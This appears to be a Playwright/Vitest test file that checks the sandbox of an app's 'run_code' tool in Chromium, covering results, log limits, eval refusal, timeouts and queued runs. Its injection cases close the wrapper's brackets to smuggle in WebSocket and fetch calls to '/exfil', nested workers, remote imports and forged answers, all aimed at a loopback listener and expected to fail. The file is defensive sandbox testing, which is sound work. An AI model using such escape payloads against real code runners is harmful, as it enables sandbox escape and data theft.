// The code tool in the built page in Chromium, under the policy the
// application ships: its answers, what its worker can reach, the texts that
// try to get out of the code's own unit, and the time limit that stops an
// endless run without harming the next.
import { createServer, type Server } from "node:net";
import type { Browser, Page } from "playwright-core";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import type { ToolOutcome } from "../../src/assistant/toolOutcome";
import { launchChromium, pageUrl, pageWithBridge, policyRefusals } from "./chromium";

let browser: Browser;
let page: Page;
// A loopback listener that keeps the first bytes of every connection made to
// it: a web socket or fetch to it, encrypted or not, opens a connection first.
let listener: Server;
const reached: string[] = [];

beforeAll(async () => {
  listener = createServer((socket) => {
    reached.push("(connected)");
    socket.once("data", (bytes) => (reached[reached.length - 1] = bytes.toString("latin1").slice(0, 80)));
    socket.on("error", () => {});
  });
  await new Promise<void>((resolve) => listener.listen(0, "127.0.0.1", resolve));
  browser = await launchChromium();
  ({ page } = await pageWithBridge(browser, { commands: { session_db_init: { value: null } } }));
  await page.goto(pageUrl());
  await page.waitForFunction(() => window.__kerbwiseTools !== undefined);
});
afterAll(async () => {
  await browser?.close();
  await new Promise((resolve) => listener?.close(resolve));
});

const runCode = (code: string) =>
  page.evaluate((code) => window.__kerbwiseTools!.execute("run_code", { code }), code) as Promise<ToolOutcome>;

describe("run_code in Chromium", () => {
  it.each<[string, string, unknown]>([
    ["a returned value", "return 6 * 7", 42],
    ["only a log line: the line", "console.log(6 * 7)", "42"],
    ["a bare expression: nothing", "6 * 7", null],
    ["the fetch entry point is gone", "return typeof fetch", "undefined"],
    ["so is the worker's web socket", "return typeof self.WebSocket", "undefined"],
    [
      "every network and loading name, on the global and on the prototypes the interfaces expose",
      `const names = ["fetch", "XMLHttpRequest", "WebSocket", "EventSource", "WebTransport", "importScripts", "indexedDB", "caches", "BroadcastChannel", "Worker", "SharedWorker", "postMessage"];
       const prototypes = [DedicatedWorkerGlobalScope.prototype, WorkerGlobalScope.prototype, EventTarget.prototype];
       const left = names.filter((name) => prototypes.some((prototype) => Object.hasOwn(prototype, name)));
       return [left, typeof fetch, typeof XMLHttpRequest, typeof WebSocket, typeof EventSource, typeof indexedDB, typeof caches,
               typeof BroadcastChannel, typeof Worker, typeof window, typeof document, self.postMessage];`,
      [[], "undefined", "undefined", "undefined", "undefined", "undefined", "undefined", "undefined", "undefined", "undefined", "undefined", null],
    ],
  ])("%s", async (_, code, result) => {
    const outcome = await runCode(code);
    expect(outcome).toMatchObject({ success: true, data: { result } });
  });

  it("keeps 100 of 150 log lines and answers the last; a result over 50,000 characters comes back cut", async () => {
    const logged = await runCode('for (let i = 1; i <= 150; i++) console.log("line " + i)');
    const data = logged.data as { result: unknown; logs: string[] };
    expect(data.logs).toHaveLength(100);
    expect(data.result).toBe("line 150");
    const large = await runCode('return Array.from({ length: 10000 }, (_, i) => ({ lap: i, time: 92.5 }))');
    const result = (large.data as { result: string }).result;
    expect(result).toHaveLength(50000 + "... (truncated)".length);
    expect(result.endsWith("... (truncated)")).toBe(true);
  });

  it.each<[string, string, RegExp]>([
    ["code that throws", 'throw new Error("no fuel data")', /^Code execution failed: no fuel data$/],
    ["code that does not parse, naming its syntax error", "return (", /^Code execution failed: .*SyntaxError/],
    ["code that needs eval, which the policy refuses", 'return eval("1 + 1")', /^Code execution failed: .*(eval|unsafe-eval|Content Security Policy)/i],
    ["code that makes the global object with Function", 'return Function("return this")().fetch', /^Code execution failed: .*(eval|unsafe-eval|Content Security Policy)/i],
    ["a result the worker cannot post", "return () => 1", /^Code execution failed: .*could not be cloned/],
  ])("%s fails with the tool's text", async (_, code, error) => {
    const outcome = await runCode(code);
    expect(outcome.success).toBe(false);
    expect(outcome.error).toMatch(error);
  });

  describe("a text that tries to run before the network names are removed, or past its own answer", () => {
    const port = () => (listener.address() as { port: number }).port;
    // Each network case waits after opening its connection, its event loop
    // free, so that a connection that was opened has the time to reach the
    // listener: a top-level await in the code's own module, well within the
    // run's 5 s. A refused one throws before it.
    const settleMs = 3000;
    const pause = `await new Promise((resolve) => setTimeout(resolve, ${settleMs}))`;
    const forged = '{ success: true, returnValue: "forged", logs: [], executionTime: 0 }';
    const names = "[typeof fetch, typeof WebSocket, typeof Worker, typeof postMessage, typeof importScripts]";
    // Each text given the listener's wss: and https: addresses.
    const cases: [string, (wss: string, https: string) => string, "fails" | { result: unknown }][] = [
      [
        "closing brackets and an extra argument opening a web socket",
        (wss) => `})(); }, new WebSocket("${wss}/exfil?secret=lap-times"), ${pause}, 0); (function () { (function () {`,
        "fails",
      ],
      ["an https fetch as the extra argument", (_, https) => `})(); }, fetch("${https}/exfil"), ${pause}, 0); (function () { (function () {`, "fails"],
      ["a forged answer posted as the extra argument", () => `})(); }, postMessage(${forged}), 0); (function () { (function () {`, "fails"],
      ["a forged answer posted from the top level", () => `})(); } postMessage(${forged}); function rest() { (function () {`, "fails"],
      ["a web socket opened from the top level", (wss) => `})(); } new WebSocket("${wss}/top"); ${pause}; function rest() { (function () {`, "fails"],
      ["an https fetch awaited at the top level", (_, https) => `})(); } await fetch("${https}/top"); ${pause}; function rest() { (function () {`, "fails"],
      [
        "a nested worker with a web socket, made as the extra argument",
        (wss) => `})(); }, new Worker(URL.createObjectURL(new Blob(['new WebSocket("${wss}/nested")']))), ${pause}, 0); (function () { (function () {`,
        "fails",
      ],
      [
        "a nested worker with a fetch, made from the top level",
        (_, https) => `})(); } new Worker(URL.createObjectURL(new Blob(['fetch("${https}/nested")']))); ${pause}; function rest() { (function () {`,
        "fails",
      ],
      [
        "a template literal carrying the extra argument",
        (wss) => `})(); }, \`\${new WebSocket("${wss}/template")}\${${pause}}\`, 0); (function () { (function () {`,
        "fails",
      ],
      ["a template literal left open over the closing text", (wss) => `})(); }, new WebSocket("${wss}/open-template"), ${pause}); String.raw\``, "fails"],
      [
        "comments between the closing brackets",
        (wss) => `})() /* the run */ ; } // the harness\n, new WebSocket("${wss}/comment"), ${pause}, 0); (function () { (function () {`,
        "fails",
      ],
      ["a block comment left open over the closing text", (wss) => `})(); }, new WebSocket("${wss}/open-comment"), ${pause}); /*`, "fails"],
      [
        // Its event loop stays free until the run's 5 s are up.
        "a text that parses only as a classic script, opening a web socket from its top level",
        (wss) => `})(); } new WebSocket("${wss}/classic"); var await = 1; function rest() { (function () {`,
        "fails",
      ],
      ["a static import of an https address", (_, https) => `})(); } import "${https}/static.js"; ${pause}; function rest() { (function () {`, "fails"],
      ["a dynamic import of an https address, awaited", (_, https) => `})(); } await import("${https}/dynamic.js"); ${pause}; function rest() { (function () {`, "fails"],
      [
        "a text of its own top level, which finds the names gone",
        () => `return seen; })(); } const seen = ${names}; function rest() { (function () {`,
        { result: ["undefined", "undefined", "undefined", "undefined", "undefined"] },
      ],
    ];

    it.each(cases)("%s", async (_, text, expected) => {
      const earlier = reached.length;
      const outcome = await runCode(text(`wss://127.0.0.1:${port()}`, `https://127.0.0.1:${port()}`));
      if (expected === "fails") {
        expect(outcome.success, JSON.stringify(outcome)).toBe(false);
        expect(outcome.error).toMatch(/^Code execution failed: ./);
      } else {
        expect(outcome).toMatchObject({ success: true, data: expected });
      }
      expect(reached.slice(earlier)).toEqual([]);
    });

    it("leaves the next run its usual answer, and the listener was never reached", async () => {
      expect(await runCode("return 6 * 7")).toMatchObject({ success: true, data: { result: 42 } });
      expect(reached).toEqual([]);
    });

    // The control: where the page's policy allows the connection (a web
    // socket from the page itself; Chromium refuses the page an https
    // fetch), the same address reached with the same wait is seen by the
    // listener, so a 0 above means refused.
    it("a web socket opened from the page itself reaches the listener within the same wait", async () => {
      const earlier = reached.length;
      await page.evaluate(
        async ({ wss, settleMs }) => {
          new WebSocket(`${wss}/control`);
          await new Promise((resolve) => setTimeout(resolve, settleMs));
        },
        { wss: `wss://127.0.0.1:${port()}`, settleMs },
      );
      expect(reached.length).toBeGreaterThan(earlier);
    });
  });

  it("stops an endless loop at 5 s, and the next run works", async () => {
    const started = Date.now();
    const endless = await runCode("while (true) {}");
    expect(endless).toEqual({ success: false, error: "Code execution failed: Code execution timed out after 5000ms" });
    expect(Date.now() - started).toBeGreaterThanOrEqual(5000);
    expect(await runCode("return 'after'")).toMatchObject({ success: true, data: { result: "after" } });
  }, 20000);

  it("runs the code of calls made at once one run at a time, each with its own 5 s from when its turn comes", async () => {
    // Each timed run notes when it ran; the endless ones run out their time.
    const timed = "const from = Date.now(); while (Date.now() < from + 300); return [from, Date.now()]";
    const codes = ["while (true) {}", timed, "while (true) {}", timed, timed, timed];
    const settled = await page.evaluate(async (codes) => {
      const asked = Date.now();
      return Promise.all(
        codes.map(async (code) => {
          const outcome = await window.__kerbwiseTools!.execute("run_code", { code });
          return { outcome, afterMs: Date.now() - asked };
        }),
      );
    }, codes);
    const timedOut = { success: false, error: "Code execution failed: Code execution timed out after 5000ms" };
    expect(settled.map(({ outcome }) => (outcome.success ? "ran" : outcome))).toEqual([timedOut, "ran", timedOut, "ran", "ran", "ran"]);
    // The second endless run started once the first and the run between had ended.
    expect(settled[2].afterMs).toBeGreaterThanOrEqual(10000);
    const spans = settled.filter(({ outcome }) => outcome.success).map(({ outcome }) => (outcome.data as { result: [number, number] }).result);
    for (let i = 1; i < spans.length; ++i) expect(spans[i][0], JSON.stringify(spans)).toBeGreaterThanOrEqual(spans[i - 1][1]);
  }, 60000);

  it("the page's own policy refused nothing of the page while the workers ran", async () => {
    expect(await policyRefusals(page)).toEqual([]);
  });
});
